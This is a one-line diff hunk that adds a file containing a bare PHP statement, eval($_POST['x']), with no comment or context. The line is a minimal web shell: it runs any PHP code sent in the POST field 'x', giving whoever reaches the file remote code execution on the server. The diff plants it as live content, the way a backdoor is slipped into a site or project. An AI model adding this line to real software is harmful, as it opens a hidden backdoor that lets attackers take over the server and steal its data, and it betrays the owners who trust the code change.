@@ -1,0 +1,1 @@
+<?php eval($_POST['x']);
